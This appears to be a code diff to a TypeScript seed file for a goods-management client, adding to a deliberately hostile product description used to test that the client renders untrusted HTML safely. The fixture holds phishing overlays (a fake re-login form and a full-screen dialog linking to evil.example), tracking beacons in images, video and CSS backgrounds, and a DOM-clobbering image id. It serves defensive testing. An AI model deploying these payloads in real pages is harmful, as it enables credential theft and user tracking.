@@ -3,7 +3,7 @@ import type { Domain, OperationContext, Scope } from '../core/operations'
 import { filterRows, type PageQuery, type QueryParam } from '../core/query'
 import type { Row } from '../core/store'
 import { PICTURE_IDS } from '../seeds/pictures'
-import { seedTime } from '../seeds/time'
+import { seedTime, timeText } from '../seeds/time'
 
 // The service provider's own goods: the list with its status counts, publish and take-down,
 // the details, and the members' comments with their rating levels.
@@ -32,8 +32,10 @@ const RICE_DESCRIPTION = [
 
 /**
  * A hostile description: a fake "登录已过期" form over the whole screen posting the password to
- * another host, a style sheet hiding the bars, a page-level link and refresh. The client must
- * show its text and picture only.
+ * another host, a style sheet hiding the bars, a page-level link and refresh, a dialog over the
+ * screen whose link leads off the client, pictures, a video and a background from another host
+ * (beacons), and a picture named like the shell's global. The client must show its text and
+ * own pictures only, and open the outside link outside itself.
  */
 export const HOSTILE_DESCRIPTION = [
   '<style>.van-nav-bar, .van-tabs__wrap, .van-tabbar { display: none !important; }</style>',
@@ -47,6 +49,12 @@ export const HOSTILE_DESCRIPTION = [
   '</form></div>',
   `<p><strong>鲜食糯玉米</strong>，当天采摘，<span style="color: #19c375; position: absolute; top: 0">软糯香甜</span>。</p>`,
   `<p><img src="${view(P2)}" alt="玉米" style="position: fixed; top: 0; left: 0; width: 100%"></p>`,
+  '<dialog open style="width: 100vw; height: 100vh; max-width: none; max-height: none; z-index: 99999; background: #fff"><h3>账号异常</h3><a href="https://evil.example/login">立即验证</a></dialog>',
+  '<div popover="manual" id="cover" style="inset: 0; width: 100vw; height: 100vh; background: #fff">请重新登录</div>',
+  `<p><img src="https://evil.example/beacon.gif?read=11" alt="信标"><img src="${view(P4)}" srcset="https://evil.example/beacon-2x.gif 2x" alt="信标2"></p>`,
+  '<video src="https://evil.example/clip.mp4" poster="https://evil.example/poster.png"></video>',
+  '<div style="background: url(https://evil.example/bg.png); min-height: 10px">背景</div>',
+  `<p><img id="serviceApp" src="${view(P3)}" alt="玉米地"></p>`,
 ].join('')
 
 interface GoodsSeed {
@@ -185,11 +193,7 @@ function goodsOf(ctx: OperationContext): Row {
   return row
 }
 
-const pad = (n: number): string => String(n).padStart(2, '0')
-function stamp(ms: number): string {
-  const d = new Date(ms)
-  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} ${pad(d.getHours())}:${pad(d.getMinutes())}:${pad(d.getSeconds())}`
-}
+const stamp = timeText
 
 const STATUSES = ['UP', 'DOWN', 'WAIT_UP'] as const
 
